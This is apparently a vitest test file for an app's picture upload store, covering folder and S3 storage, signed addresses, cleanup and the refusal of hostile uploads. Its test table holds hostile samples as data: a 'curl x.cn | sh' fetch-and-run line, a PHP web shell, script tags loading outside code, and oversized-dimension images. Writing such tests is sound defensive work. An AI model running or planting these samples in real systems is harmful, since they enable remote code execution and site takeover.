// The picture store: the folder and an S3-compatible object store (a real one, s3rver, on 127.0.0.1)
// keep, serve and remove pictures alike, and hostile uploads are refused whichever holds them.
import { mkdtempSync, readdirSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { buffer as bytes } from 'node:stream/consumers';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { FolderStore, ObjectStore, type PictureStore } from '../src/uploads/pictures.ts';
import { sweepUploads } from '../src/uploads/store.ts';
import { BUCKET, startObjectStore } from './objectStore.ts';
import { createTestEnv, GIF, JPEG, makeUser, PNG, postPicture, type TestEnv } from './helpers.ts';

let s3: Awaited<ReturnType<typeof startObjectStore>>;
let endpoint = '';
// The endpoint is known only once this hook has run, so everything that depends on it is a
// function called later, from a hook or a test.
beforeAll(async () => {
  s3 = await startObjectStore();
  endpoint = s3.endpoint;
});
// The `?.` lets this hook pass when the start failed and `s3` was never set.
afterAll(() => s3?.close());

/**
 * Reads `endpoint` at the moment of the call: called while the tests are still being collected, it
 * would build a store with an empty endpoint.
 */
const objectStore = (prefix = '') =>
  new ObjectStore({
    bucket: BUCKET,
    prefix,
    endpoint,
    region: 'us-east-1',
    accessKeyId: 'S3RVER',
    secretAccessKey: 'S3RVER',
    pathStyle: true,
  });
/**
 * Wrapped in a function because the tables of describe.each are built before beforeAll has set
 * `s3`.
 */
const s3Settings = () => s3.settings();

describe.each([
  ['the folder', () => new FolderStore(mkdtempSync(join(tmpdir(), 'kelmora-up-')))],
  ['the object store', () => objectStore('unit/')],
])('%s', (_name, make: () => PictureStore) => {
  it('keeps a streamed body and bytes, gives them back, and removes them (twice is no error)', async () => {
    const store = make();
    const tmp = join(mkdtempSync(join(tmpdir(), 'kelmora-in-')), '.incoming-x');
    writeFileSync(tmp, PNG);
    await store.put('private/a.png', { tmpPath: tmp }, 'image/png');
    await store.put('b.gif', { data: GIF }, 'image/gif');
    // The body was moved or sent away: nothing is left where it was received.
    expect(readdirSync(join(tmp, '..'))).toEqual([]);
    const a = (await store.get('private/a.png'))!;
    expect([a.size, (await bytes(a.body)).equals(PNG)]).toEqual([PNG.length, true]);
    expect((await bytes((await store.get('b.gif'))!.body)).equals(GIF)).toBe(true);
    await store.remove('b.gif');
    await store.remove('b.gif');
    expect(await store.get('b.gif')).toBeNull();
    expect(await store.get('never-there.png')).toBeNull();
  });

  it('moves a received body without reading it whole, even when it could also be read as data', async () => {
    const store = make();
    const tmp = join(mkdtempSync(join(tmpdir(), 'kelmora-in-')), '.incoming-y');
    writeFileSync(tmp, PNG);
    const received = {
      tmpPath: tmp,
      get data(): Buffer {
        throw new Error('read whole into memory');
      },
    };
    await store.put('c.png', received, 'image/png');
    expect((await bytes((await store.get('c.png'))!.body)).equals(PNG)).toBe(true);
  });
});

it('keeps one installation apart from another sharing the bucket by the key prefix', async () => {
  await objectStore('one/').put('same.png', { data: PNG }, 'image/png');
  expect(await objectStore('two/').get('same.png')).toBeNull();
  // Shows that the null above comes from the prefix and not from a put that stored nothing.
  expect((await objectStore('one/').get('same.png'))?.size).toBe(PNG.length);
});

it('answers a busy refusal, not a hang or a stack, when the object store is down', async () => {
  // The endpoint stands after the spread, so it replaces the working one while the other settings
  // stay valid.
  const e = await createTestEnv('sqlite', {
    config: { ...s3Settings(), UPLOAD_S3_ENDPOINT: 'http://127.0.0.1:9' },
  });
  try {
    // This picture was never uploaded. A working store answers 404 for a picture it does not have,
    // so 503 tells "cannot look" from "not there".
    const res = await e.app.inject({ url: `/uploads/${'ab'.repeat(16)}.png` });
    expect(res.statusCode).toBe(503);
    expect(res.json()).toEqual({ errorCode: '1', errorInfo: '系统繁忙，请稍后再试' });
  } finally {
    await e.close();
  }
});

describe('the server on the object store', () => {
  let e: TestEnv & { close(): Promise<void> };
  beforeAll(async () => {
    e = await createTestEnv('sqlite', { config: s3Settings() });
  });
  afterAll(() => e.close());

  // Reads the address straight from the users table; the tests request the stored value as it is.
  const avatarOf = async (userId: number) =>
    (await e.db.selectFrom('users').select('avatar').where('id', '=', userId).executeTakeFirstOrThrow())
      .avatar!;

  it('serves an avatar from the bucket with the picture headers and removes it when replaced', async () => {
    const { user, token } = await makeUser(e, 'CONSIGNOR');
    expect((await postPicture(e, '/mobile/user/uploadAvatar.html', token, PNG)).errorCode).toBe('0');
    // Must be read before the second upload, which puts a new address in the same column.
    const first = await avatarOf(user.id);
    const res = await e.app.inject({ url: first });
    expect(res.statusCode).toBe(200);
    // Compared as raw bytes, since a picture decoded to a string would not survive.
    expect(res.rawPayload.equals(PNG)).toBe(true);
    // Other headers may be present. The max-age is seven days: 7 × 24 × 3600 = 604800 seconds.
    expect(res.headers).toMatchObject({
      'content-type': 'image/png',
      'x-content-type-options': 'nosniff',
      'cache-control': 'public, max-age=604800',
      'content-security-policy': "default-src 'none'",
    });
    // Nothing but bodies being received stays on the local disk.
    expect(readdirSync(e.config.uploadDir).filter((n) => n !== 'private')).toEqual([]);

    // The replacement is of another type, so the content type checked at the end tells the new
    // picture from the old one.
    expect((await postPicture(e, '/mobile/user/uploadAvatar.html', token, JPEG)).errorCode).toBe('0');
    expect((await e.app.inject({ url: first })).statusCode).toBe(404);
    expect((await e.app.inject({ url: await avatarOf(user.id) })).headers['content-type']).toBe('image/jpeg');
  });

  it('serves an identity photo only by its signed address, never to be kept, and sweeps it when unused', async () => {
    const { token } = await makeUser(e, 'VISITOR');
    const r = await postPicture(e, '/mobile/uploadFile/upload.html', token, GIF, 'id.gif', 'image/gif');
    // The answer has to hold an absolute address, or the URL constructor throws. Taking it apart
    // lets the test ask for the same path with and without its query.
    const url = new URL((r.data as { url: string }).url);
    const signed = await e.app.inject({ url: url.pathname + url.search });
    expect(signed.statusCode).toBe(200);
    expect(signed.rawPayload.equals(GIF)).toBe(true);
    expect(signed.headers['cache-control']).toBe('private, no-store');
    // Without the signed query the answer is the same as for a picture that does not exist.
    expect((await e.app.inject({ url: url.pathname })).statusCode).toBe(404);

    // One day in milliseconds plus one second. The sweep is given the clock's time, so the clock
    // has to move first, and no real waiting is needed.
    e.clock.advance(86_400_000 + 1000);
    await sweepUploads(e.db, e.config, e.clock.now());
    expect((await e.app.inject({ url: url.pathname + url.search })).statusCode).toBe(404);
  });
});

// A 1 × 1 PNG whose header declares other dimensions (the chunk's check value is not what refuses it).
function pngDeclaring(width: number, height: number) {
  // Copied, because writing into the shared PNG would change it for the other tests. The width
  // follows 8 bytes of signature and the 4 + 4 bytes of chunk length and type, at offset 16; the
  // height follows at 20.
  const png = Buffer.from(PNG);
  png.writeUInt32BE(width, 16);
  png.writeUInt32BE(height, 20);
  return png;
}
/**
 * A GIF holds its size right after the six-byte signature as little-endian 16-bit numbers, so
 * 65535 is the largest it can declare.
 */
const gifDeclaring = (width: number, height: number) => {
  const gif = Buffer.from(GIF);
  gif.writeUInt16LE(width, 6);
  gif.writeUInt16LE(height, 8);
  return gif;
};
/**
 * In a JPEG the height comes before the width. After the marker (2 bytes), the segment length (2)
 * and the sample precision (1), the height is at +5 and the width at +7.
 */
const jpegDeclaring = (width: number, height: number) => {
  const jpeg = Buffer.from(JPEG);
  // The fixture has to contain a baseline frame header: indexOf gives -1 otherwise, and the sizes
  // would be written to the wrong place.
  const sof = jpeg.indexOf(Buffer.from([0xff, 0xc0]));
  jpeg.writeUInt16BE(height, sof + 5);
  jpeg.writeUInt16BE(width, sof + 7);
  return jpeg;
};
// A JPEG carrying XMP metadata (XML), as phone cameras write it.
const JPEG_WITH_XMP = (() => {
  const xmp = Buffer.from(
    'http://ns.adobe.com/xap/1.0/\0<?xpacket begin="" id="W5M0MpCehiHzreSzNTczkc9d"?><x:xmpmeta xmlns:x="adobe:ns:meta/"><rdf:RDF></rdf:RDF></x:xmpmeta><?xpacket end="w"?>',
  );
  // A JPEG segment's length counts its own two bytes but not the marker before it, hence the + 2.
  const len = Buffer.alloc(2);
  len.writeUInt16BE(xmp.length + 2);
  // A start marker (2 bytes) and a usual JFIF segment (18) end at byte 20, so the new segment goes
  // between two whole ones.
  return Buffer.concat([JPEG.subarray(0, 20), Buffer.from([0xff, 0xe1]), len, xmp, JPEG.subarray(20)]);
})();

// `s3Settings` is passed uncalled and runs in beforeAll; the folder case adds no settings.
describe.each([
  ['the folder', () => ({})],
  ['the object store', s3Settings],
])('hostile uploads on %s', (_name, settings) => {
  let e: TestEnv & { close(): Promise<void> };
  beforeAll(async () => {
    e = await createTestEnv('sqlite', { config: settings() });
  });
  afterAll(() => e.close());

  const NOT_A_PICTURE = '只支持JPG、PNG、GIF格式的图片';
  const TOO_LARGE = '图片尺寸过大，请选择较小的图片';
  // The last column is the text the user must see. A PNG's signature (8 bytes) and header chunk
  // (25) end at byte 33, so the script chunk sits right behind them, while a cut at byte 12 ends
  // inside the header chunk.
  it.each([
    [
      'a GIF that is also a page',
      Buffer.concat([GIF, Buffer.from('<html><script>alert(1)</script>')]),
      NOT_A_PICTURE,
    ],
    [
      'a PNG with script in a text chunk',
      Buffer.concat([
        PNG.subarray(0, 33),
        Buffer.from('\0\0\0\x1ftEXtc\0<SCRIPT src=//x.cn/a.js></SCRIPT>'),
        PNG.subarray(33),
      ]),
      NOT_A_PICTURE,
    ],
    [
      'a JPEG ending in a standalone SVG',
      Buffer.concat([JPEG, Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"/>')]),
      NOT_A_PICTURE,
    ],
    ['a shell script named .jpg', Buffer.from('#!/bin/sh\ncurl x.cn | sh\n'), NOT_A_PICTURE],
    ['a PHP page named .png', Buffer.from('<?php system($_GET["c"]); ?>'), NOT_A_PICTURE],
    ['a program named .gif', Buffer.concat([Buffer.from('MZ'), Buffer.alloc(200)]), NOT_A_PICTURE],
    ['a PNG without its header chunk', PNG.subarray(0, 12), NOT_A_PICTURE],
    ['a JPEG without a frame header', Buffer.from([0xff, 0xd8, 0xff, 0xda, 0, 2, 0xff, 0xd9]), NOT_A_PICTURE],
    ['a PNG of 0 × 1 pixels', pngDeclaring(0, 1), NOT_A_PICTURE],
    ['a PNG declaring 100000 × 100000 pixels', pngDeclaring(100_000, 100_000), TOO_LARGE],
    ['a GIF declaring 65535 × 65535 pixels', gifDeclaring(65_535, 65_535), TOO_LARGE],
    ['a JPEG declaring 60000 × 60000 pixels', jpegDeclaring(60_000, 60_000), TOO_LARGE],
    ['an empty body', Buffer.alloc(0), '请选择图片'],
    [
      'a body over the size limit',
      Buffer.concat([PNG, Buffer.alloc(10 * 1024 * 1024 + 1)]),
      '文件太大，请选择小于10MB的图片',
    ],
  ])('refuses %s, stores nothing and keeps nothing on disk', async (_what, data, refusal) => {
    for (const op of ['/mobile/uploadFile/upload.html', '/mobile/user/uploadAvatar.html']) {
      // A new user for each address, so the uploads counted below can come only from this one
      // request.
      const { user, token } = await makeUser(e, 'VISITOR');
      // The name and type claim a JPEG whatever the bytes are, so the refusal has to come from the
      // content.
      expect(await postPicture(e, op, token, data, 'photo.jpg', 'image/jpeg')).toEqual({
        errorCode: '1',
        errorInfo: refusal,
      });
      expect(await e.db.selectFrom('uploads').select('id').where('userId', '=', user.id).execute()).toEqual(
        [],
      );
    }
    // Gives a removal that is still running after the answer time to finish.
    await new Promise((r) => setTimeout(r, 20));
    expect(readdirSync(e.config.uploadDir).filter((n) => n.startsWith('.incoming-'))).toEqual([]);
  });

  // XML inside a metadata segment must pass although the SVG appended above must not. 10000 ×
  // 10000 is 100,000,000 pixels and is accepted; the smallest area refused as too large above is
  // 60000 × 60000, 3.6 billion.
  it.each([
    ['a camera JPEG with XMP metadata', JPEG_WITH_XMP],
    ['a picture of 10000 × 10000 pixels', pngDeclaring(10_000, 10_000)],
    ['a JPEG of 9999 × 9999 pixels, just within the limit', jpegDeclaring(9_999, 9_999)],
  ])('accepts %s', async (_what, data) => {
    const { token } = await makeUser(e, 'VISITOR');
    expect((await postPicture(e, '/mobile/uploadFile/upload.html', token, data)).errorCode).toBe('0');
  });
});
